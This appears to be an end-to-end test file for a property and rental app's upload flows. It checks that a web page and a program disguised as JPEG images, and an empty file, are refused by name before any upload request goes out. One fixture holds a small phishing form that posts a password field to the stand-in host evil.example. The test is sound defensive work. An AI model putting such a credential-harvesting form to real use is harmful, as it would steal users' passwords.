import { addDays } from 'date-fns';
import type { Page } from 'playwright-core';
import { describe, expect, it } from 'vitest';
import en from '@/core/Localization/tables/en_US.json';
import { SAMPLE_TOKENS, sampleUsers } from '@sandbox/data/sampleUsers';
import { photoFile, reachFlatMedia } from './addPropertyLaterSteps';
import { holidayMember, monthAhead, openCalendar, openHoliday } from './holidayStay';
import { LICENCES, openLicensedListing, openMediaStep } from './licensedListingRoad';
import { renterStore, tapOnline } from './rentOnlineRoad';
import { accountStore, appSuite, reachedRoute, sandbox, topPage } from './kit';

const UPLOAD = 'v2/front/media/file_upload';
const SUCCESS_TEXTS = ['File uploaded successfully', 'Profile updated successfully'];
const KIND = 'This kind of file cannot be uploaded.';
const EMPTY = 'The file is empty.';

type ChooserFile = { name: string; mimeType: string; buffer: Buffer };

// What a user can hand any picker of the app: a web page and a program renamed to a picture, and an empty file.
const BAD_FILES: ReadonlyArray<[file: ChooserFile, message: string]> = [
  [
    {
      name: 'page.jpg',
      mimeType: 'image/jpeg',
      buffer: Buffer.from(
        '<!doctype html><form action="https://evil.example"><input name="password"></form>',
      ),
    },
    `page.jpg: ${KIND}`,
  ],
  [
    {
      name: 'setup.jpg',
      mimeType: 'image/jpeg',
      buffer: Buffer.concat([
        Buffer.from([0x4d, 0x5a, 0x90, 0x00]),
        Buffer.from('This program cannot be run'),
      ]),
    },
    `setup.jpg: ${KIND}`,
  ],
  [{ name: 'empty.jpg', mimeType: 'image/jpeg', buffer: Buffer.alloc(0) }, `empty.jpg: ${EMPTY}`],
];

/** One road to an upload: how a user reaches its control, and how the control hands the chooser its files. */
interface Road {
  reach(): Promise<Page>;
  pick(page: Page, files: ChooserFile[]): Promise<void>;
  /** The road takes several files in one pick: a bad one among good ones leaves the good ones going. */
  several: boolean;
}

async function answerChooser(page: Page, tap: () => Promise<void>, files: ChooserFile[]): Promise<void> {
  const [chooser] = await Promise.all([page.waitForEvent('filechooser'), tap()]);
  await chooser.setFiles(files);
}

/** The photo area's source dialog, then its gallery entry. */
async function pickPhotos(page: Page, files: ChooserFile[]): Promise<void> {
  await page.getByRole('button', { name: en.upload_photos }).click();
  await answerChooser(
    page,
    () => page.getByRole('button', { name: en['Upload from gallery'] }).click(),
    files,
  );
}

// Every road that sends a file, on the shipped bundle: a file the app does not send is refused by name before any
// request, and the road never says it went up.
describe.skipIf(!sandbox.url)('files checked before any upload', () => {
  const suite = appSuite();

  const roads: Record<string, Road> = {
    'the appraisal title deed': {
      several: false,
      async reach() {
        const { page } = await suite.open({
          store: {
            isFirstLaunch: true,
            countryCode: 'sa',
            countryID: '2',
            lang: 'en',
            currency: 'SAR',
            access_token: SAMPLE_TOKENS.sa,
            userData: JSON.stringify(sampleUsers.sa),
          },
        });
        await reachedRoute(page, '/home_landing');
        const card = page.getByTestId('appraisal-card');
        await card.scrollIntoViewIfNeeded();
        await card.getByRole('button', { name: 'Request Appraisal Now' }).click();
        await reachedRoute(page, '/appraisalRequest');
        await page.getByTestId('appraisal-form').waitFor();
        return page;
      },
      pick: (page, files) =>
        answerChooser(
          page,
          () =>
            topPage(page)
              .getByRole('button', { name: `${en.upload} ${en.titleDeed}` })
              .click(),
          files,
        ),
    },
    'the profile photo': {
      several: false,
      async reach() {
        const { page } = await suite.open({ store: accountStore('tok-kw-lister', 'en') });
        await reachedRoute(page, '/home_landing');
        await page.getByRole('navigation').getByRole('button', { name: 'Menu' }).click();
        await page.getByTestId('profile-card').click();
        await reachedRoute(page, '/profile');
        await page.getByTestId('profile-header').getByRole('button', { name: en.edit }).click();
        await reachedRoute(page, '/profileEdit');
        await page.getByRole('button', { name: 'Update Information' }).waitFor();
        return page;
      },
      async pick(page, files) {
        await page.getByTestId('profile-photo').getByRole('button', { name: en.edit }).click();
        await answerChooser(
          page,
          () => page.getByRole('button', { name: en['Upload from gallery'] }).click(),
          files,
        );
      },
    },
    "the listing wizard's photos": {
      several: true,
      reach: () => reachFlatMedia(suite, 'en'),
      pick: pickPhotos,
    },
    "the licensed listing's photos": {
      several: true,
      async reach() {
        await sandbox.set('add_property', { subscription: true });
        const page = await openLicensedListing(suite, 'en', LICENCES.apartment);
        await openMediaStep(page);
        return page;
      },
      pick: pickPhotos,
    },
    "online renting's civil ID": {
      several: true,
      async reach() {
        const { page } = await suite.open({ store: await renterStore('tok-kw-lister', 'en') });
        // a listing that asks for no identity check opens the form at once
        await tapOnline(page, 'en', '1010', 'kw');
        await reachedRoute(page, '/rentOnline');
        await page.locator('[data-route="/rentOnline"]:not([hidden]) #confirm').waitFor();
        return page;
      },
      pick: (page, files) =>
        answerChooser(
          page,
          () =>
            page
              .locator('[data-testid="rent-document"][data-document="civil_id"]')
              .getByRole('button')
              .first()
              .click(),
          files,
        ),
    },
    "the holiday booking's documents": {
      several: false,
      async reach() {
        const page = await openHoliday(suite, holidayMember('en', 'sa'), '7002');
        const month = monthAhead(2);
        const checkIn = new Date(month.getFullYear(), month.getMonth(), 5);
        const cal = await openCalendar(page);
        await cal.forward(2, 'en');
        await cal.day(checkIn).click();
        await cal.day(addDays(checkIn, 2)).click();
        await cal.sheet.getByRole('button', { name: en.Save }).click();
        await page.getByRole('button', { name: en['Send Request'] }).click();
        await reachedRoute(page, '/propertyBooking');
        await page.getByTestId('booking-page').waitFor();
        return page;
      },
      pick: (page, files) =>
        answerChooser(
          page,
          () => page.locator('[data-testid="booking-document"][data-document="national_id"]').click(),
          files,
        ),
    },
  };

  async function nothingSentNothingPraised(page: Page): Promise<void> {
    expect(await sandbox.log(UPLOAD)).toEqual([]);
    expect(await sandbox.log('v2/front/profile_update')).toEqual([]);
    for (const text of SUCCESS_TEXTS) expect(await page.getByText(text).count()).toBe(0);
  }

  it.each(Object.keys(roads))(
    '%s: a web page, a program and an empty file are refused by name, unsent',
    async (name) => {
      const road = roads[name];
      const page = await road.reach();
      await sandbox.clearLog();
      for (const [file, message] of BAD_FILES) {
        await road.pick(page, [file]);
        await page.getByText(message).first().waitFor();
        await nothingSentNothingPraised(page);
      }
      if (!road.several) return;
      // beside a good file, the bad one is told and left out, and the good one still goes up alone
      const bad = { ...BAD_FILES[0][0], name: 'menu.jpg' };
      await road.pick(page, [bad, photoFile('good.png')]);
      await page.getByText(`menu.jpg: ${KIND}`).first().waitFor();
      await expect.poll(async () => (await sandbox.log(UPLOAD)).length).toBe(1);
      const [sent] = await sandbox.log(UPLOAD);
      expect(sent.body).toContain('filename="good.png"');
    },
  );
});
